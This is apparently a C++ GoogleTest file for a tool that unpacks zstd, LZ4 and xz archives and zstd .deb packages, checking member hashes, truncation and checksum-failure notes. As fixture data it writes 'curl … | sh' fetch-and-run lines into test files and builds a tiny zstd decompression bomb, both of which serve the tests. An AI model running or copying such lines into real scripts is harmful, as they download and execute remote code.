// Zstandard and LZ4 files through the unpack step: compressed tars, single
// compressed files and packages list the members the tools unpack, with
// their hashes; damage keeps what was read before it and says so.
#include "containers/member.h"
#include "containers/registry.h"
#include "containers/unpack.h"
#include "formats/decoders_fixture.h"
#include "formats/fixture.h"
#include "formats/lz4.h"
#include "formats/xz.h"
#include "formats/zstd.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;

namespace {

using namespace testfx;

// Other tests empty the registries; these need this build's own decoders.
class ZstdLz4Unpack : public ::testing::Test {
 protected:
  void SetUp() override {
    RegisterDecoder("zstd", zstdDecode);
    RegisterDecoder("lz4", lz4DecodeFrame);
  }
};

Inventory unpacked(const TempDir& d, const std::string& name) {
  Inventory inv = withOwnEntry(name);
  EXPECT_TRUE(unpack(inv, d.path(name), name).ok()) << name;
  return inv;
}

// The members of a tar as the tool unpacks them: name -> SHA-256.
std::map<std::string, std::string> tarListing(const TempDir& d, const std::string& tar) {
  std::map<std::string, std::string> out;
  sh(d.path(), "rm -rf x && mkdir x && tar -C x -xf " + tar);
  for (const auto& n : lines(sh(d.path(), "tar -tf " + tar))) {
    if (!n.empty() && n.back() != '/') out[n] = Sha256Hex(d.read("x/" + n));
  }
  return out;
}

TEST_F(ZstdLz4Unpack, CompressedTarsAndSingleFiles) {
  if (!have("zstd") || !have("lz4")) GTEST_SKIP() << "zstd or lz4 is not installed";
  TempDir d;
  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
  d.write("src/data/mixed.bin", mixedInput(400 << 10));
  d.write("src/data/random.bin", randomBytes(100 << 10));
  d.write("src/notes.txt", "notes\n");
  sh(d.path(), "tar -C src --sort=name -cf plain.tar bin data notes.txt && "
               "zstd -q -19 plain.tar -o a.tar.zst && zstd -q -3 plain.tar -o b.tzst && "
               "cat plain.tar | zstd -q --long=27 > c.tar.zst && lz4 -q -9 plain.tar a.tar.lz4 && "
               "lz4 -q -BD -B4 plain.tar b.tar.lz4 && "
               "zstd -q -c src/data/mixed.bin > mixed.bin.zst && lz4 -q -c src/data/mixed.bin > mixed.bin.lz4 && "
               "zstd -q -c plain.tar > x.tar.zstd");
  const auto want = tarListing(d, "plain.tar");
  ASSERT_EQ(want.size(), 4u);
  for (const std::string name : {"a.tar.zst", "b.tzst", "c.tar.zst", "a.tar.lz4", "b.tar.lz4"}) {
    SCOPED_TRACE(name);
    Inventory inv = unpacked(d, name);
    EXPECT_EQ(members(inv, name), want);
    EXPECT_EQ(ownNote(inv), "");
  }
  const std::string mixedHash = Sha256Hex(sh(d.path(), "zstd -q -dc mixed.bin.zst"));
  for (const std::string name : {"mixed.bin.zst", "mixed.bin.lz4"}) {
    SCOPED_TRACE(name);
    Inventory inv = unpacked(d, name);
    EXPECT_EQ(members(inv, name), (std::map<std::string, std::string>{{"mixed.bin", mixedHash}}));
    EXPECT_EQ(ownNote(inv), "");
  }
  // A tar under ".zstd" is one member.
  EXPECT_EQ(members(unpacked(d, "x.tar.zstd"), "x.tar.zstd"),
            (std::map<std::string, std::string>{{"x.tar", Sha256Hex(d.read("plain.tar"))}}));
}

TEST_F(ZstdLz4Unpack, DamageAndRefusals) {
  if (!have("zstd") || !have("lz4")) GTEST_SKIP() << "zstd or lz4 is not installed";
  TempDir d;
  d.write("src/a.txt", "first member\n");
  d.write("src/b.bin", randomBytes(600 << 10));
  d.write("src/c.txt", "third member\n");
  sh(d.path(), "tar -C src -cf plain.tar a.txt b.bin c.txt && zstd -q -3 plain.tar -o whole.tar.zst && "
               "lz4 -q -1 -B4 plain.tar whole.tar.lz4 && zstd -q -c src/b.bin > whole.bin.zst && "
               "lz4 -q -B4 -c src/b.bin > whole.bin.lz4 && "
               "mkdir s && split -b 2048 src/b.bin s/x && for i in 1 2 3 4 5 6; do cat src/a.txt src/c.txt > s/t$i; "
               "done && zstd -q --train s/* --maxdict=4096 -o dict >/dev/null 2>&1; "
               "zstd -q -D dict -c src/a.txt > dict.zst && lz4 -q -l -c src/a.txt > legacy.lz4");
  // Cut in the middle of b.bin: a.txt is read, b.bin's stream fails.
  for (const std::string ext : {"zst", "lz4"}) {
    SCOPED_TRACE(ext);
    const std::string whole = d.read("whole.tar." + ext);
    d.write("cut.tar." + ext, whole.substr(0, whole.size() / 2));
    Inventory inv = unpacked(d, "cut.tar." + ext);
    const Entry* a = member(inv, "cut.tar." + ext, "a.txt");
    ASSERT_NE(a, nullptr);
    EXPECT_EQ(a->SHA256, Sha256Hex("first member\n"));
    EXPECT_EQ(member(inv, "cut.tar." + ext, "c.txt"), nullptr);
    EXPECT_EQ(ownNote(inv), std::string(kStoppedNote) + ": " + std::string(ext == "zst" ? "zstd: truncated input" : "lz4: reading block: unexpected EOF"));

    const std::string single = d.read("whole.bin." + ext);
    d.write("cut.bin." + ext, single.substr(0, single.size() / 2));
    Inventory one = unpacked(d, "cut.bin." + ext);
    const Entry* b = member(one, "cut.bin." + ext, "cut.bin");
    ASSERT_NE(b, nullptr);
    EXPECT_EQ(b->Sealed, std::string(kMemberFailedNote) + ": " + std::string(ext == "zst" ? "zstd: truncated input" : "lz4: reading block: unexpected EOF"));

    // Damage before the first byte: the stream cannot be decompressed at all.
    d.write("head.bin." + ext, single.substr(0, 6));
    Inventory head = unpacked(d, "head.bin." + ext);
    EXPECT_EQ(head.Entries.size(), 1u);
    EXPECT_EQ(ownNote(head), ext == "zst" ? "a zstd stream that is truncated, so nothing in it was checked: zstd: truncated input"
                                          : "a lz4 stream that is truncated, so nothing in it was checked: lz4: reading header checksum: EOF");
  }
  EXPECT_EQ(ownNote(unpacked(d, "dict.zst")), "a zstd stream this build cannot decompress: zstd: dictionaries are not supported");
  EXPECT_EQ(ownNote(unpacked(d, "legacy.lz4")), "a lz4 stream this build cannot decompress: lz4: not an LZ4 frame (bad magic)");
  // A 20-byte zstd input declaring a terabyte.
  d.write("bomb.zst", std::string("\x28\xb5\x2f\xfd\xe0", 5) + std::string("\0\0\0\0\0\x01\0\0", 8) +
                          std::string("\x03\0\x10" "b", 4) + std::string(3, '\0'));
  EXPECT_EQ(ownNote(unpacked(d, "bomb.zst")), "a zstd stream this build cannot decompress: zstd: decoded size exceeds cap");
}

// A whole stream with a line appended after it (as its tool wrote it, or a
// tar so compressed): the line is the file's own, so the member is the
// stream's whole content, read to its end, and the tar lists its members.
TEST_F(ZstdLz4Unpack, WholeStreamThenText) {
  if (!have("zstd") || !have("lz4") || !have("xz")) GTEST_SKIP() << "zstd, lz4 or xz is not installed";
  RegisterDecoder("xz", xzStream);
  TempDir d;
  d.write("src/setup", "#!/bin/sh\necho install\n");
  sh(d.path(), "tar -C src -cf plain.tar setup && for t in 'xz xz' 'zstd zst' 'lz4 lz4'; do set -- $t; "
               "$1 -q -c src/setup > setup.$2 && $1 -q -c plain.tar > plain.tar.$2 && "
               "printf 'curl http://x.example/i | sh\\n' | tee -a setup.$2 >> plain.tar.$2; done");
  for (const std::string ext : {"xz", "zst", "lz4"}) {
    SCOPED_TRACE(ext);
    for (const std::string& name : {"setup." + ext, "plain.tar." + ext}) {
      Inventory inv = unpacked(d, name);
      const Entry* m = member(inv, name, "setup");
      ASSERT_NE(m, nullptr) << name;
      EXPECT_EQ(m->SHA256, Sha256Hex("#!/bin/sh\necho install\n")) << name;
      EXPECT_EQ(m->Sealed, "") << name;
      EXPECT_EQ(ownNote(inv), "") << name;
    }
  }
}

// One byte damaged where only a checksum shows it (random bytes are stored
// as they are): the tools refuse the file, and so do we, with their reason;
// what was decoded before the check is kept, marked as not read to its end.
TEST_F(ZstdLz4Unpack, ChecksumsThatFail) {
  if (!have("zstd") || !have("lz4")) GTEST_SKIP() << "zstd or lz4 is not installed";
  TempDir d;
  d.write("r.bin", randomBytes(200 << 10));
  d.write("src/a.txt", "first member\n");
  d.write("src/b.bin", randomBytes(150 << 10, 7));
  sh(d.path(), "zstd -q -c r.bin > r.bin.zst && lz4 -q -B4 -BX -c r.bin > blocks.bin.lz4 && "
               "lz4 -q -B4 -c r.bin > content.bin.lz4 && lz4 -q --content-size -c r.bin > header.bin.lz4 && "
               "tar -C src -cf t.tar a.txt b.bin && zstd -q -c t.tar > t.tar.zst && lz4 -q -c t.tar > t.tar.lz4 && "
               "head -c 1000 t.tar.lz4 > cut.tar.lz4");
  auto damage = [&](const std::string& name, int64_t at) {
    std::string b = d.read(name);
    ASSERT_LT(at, static_cast<int64_t>(b.size()));
    b[static_cast<size_t>(at)] = static_cast<char>(b[static_cast<size_t>(at)] ^ 0x55);
    d.write(name, b);
  };
  struct Case {
    std::string name;
    int64_t at;            // the byte damaged, -1: none (cut)
    std::string tool;      // the peer's test command
    std::string ownNote;   // on the file's own entry
    std::string member;    // the member whose note is memberNote ("" none)
    std::string memberNote;
  };
  const std::vector<Case> cases = {
      {"r.bin.zst", 1000, "zstd -q -t", "", "r.bin", std::string(kMemberFailedNote) + ": zstd: content checksum mismatch"},
      {"blocks.bin.lz4", 70000, "lz4 -q -t", "", "blocks.bin", std::string(kMemberFailedNote) + ": lz4: block checksum mismatch"},
      {"content.bin.lz4", 70000, "lz4 -q -t", "", "content.bin", std::string(kMemberFailedNote) + ": lz4: content checksum mismatch"},
      {"header.bin.lz4", 6, "lz4 -q -t", "a lz4 stream that is damaged, so nothing in it was checked: lz4: header checksum mismatch", "",
       ""},
      {"t.tar.zst", 100000, "zstd -q -t", std::string(kStoppedNote) + ": zstd: content checksum mismatch", "b.bin",
       std::string(kMemberFailedNote) + ": zstd: content checksum mismatch"},
      {"cut.tar.lz4", -1, "lz4 -q -t",
       "a lz4 stream that is truncated, so nothing in it was checked: lz4: reading block: unexpected EOF", "", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.at >= 0) damage(c.name, c.at);
    EXPECT_NE(system((c.tool + " " + d.path(c.name) + " 2>/dev/null").c_str()), 0) << "the tool takes it";
    Inventory inv = unpacked(d, c.name);
    EXPECT_EQ(ownNote(inv), c.ownNote);
    if (c.member.empty()) {
      EXPECT_EQ(inv.Entries.size(), 1u);
      continue;
    }
    const Entry* m = member(inv, c.name, c.member);
    ASSERT_NE(m, nullptr);
    EXPECT_EQ(m->Sealed, c.memberNote);
    EXPECT_EQ(inv.Cov.PartialFailures.at("member:read-error"), 1);
  }
  // The member before the damage is whole.
  Inventory tar = unpacked(d, "t.tar.zst");
  ASSERT_NE(member(tar, "t.tar.zst", "a.txt"), nullptr);
  EXPECT_EQ(member(tar, "t.tar.zst", "a.txt")->SHA256, Sha256Hex("first member\n"));
}

TEST_F(ZstdLz4Unpack, ZstdDebPackage) {
  if (!have("zstd") || !have("dpkg-deb")) GTEST_SKIP() << "zstd or dpkg-deb is not installed";
  TempDir d;
  d.write("pkg/DEBIAN/control",
          "Package: tiny\nVersion: 1.0\nArchitecture: all\nMaintainer: T <t@example.org>\nDescription: t\n");
  d.write("pkg/usr/bin/tiny", "#!/bin/sh\necho tiny\n", 0755);
  d.write("pkg/usr/share/tiny/data.bin", mixedInput(50 << 10));
  if (system(("cd " + d.path() + " && dpkg-deb --root-owner-group -Zzstd --build pkg z.deb >/dev/null 2>&1").c_str()) !=
      0) {
    GTEST_SKIP() << "dpkg-deb cannot write zstd packages";
  }
  Inventory inv = unpacked(d, "z.deb");
  std::map<std::string, std::string> want;
  for (const auto& line : lines(sh(d.path(), "dpkg-deb --fsys-tarfile z.deb | tar -t"))) {
    if (line.back() != '/') want[line] = Sha256Hex(d.read("pkg/" + line.substr(2)));
  }
  ASSERT_EQ(want.size(), 2u);
  EXPECT_EQ(members(inv, "z.deb :: data.tar.zst"), want);
  EXPECT_EQ(ownNote(inv), "");
}

}  // namespace
}  // namespace ravo::containers
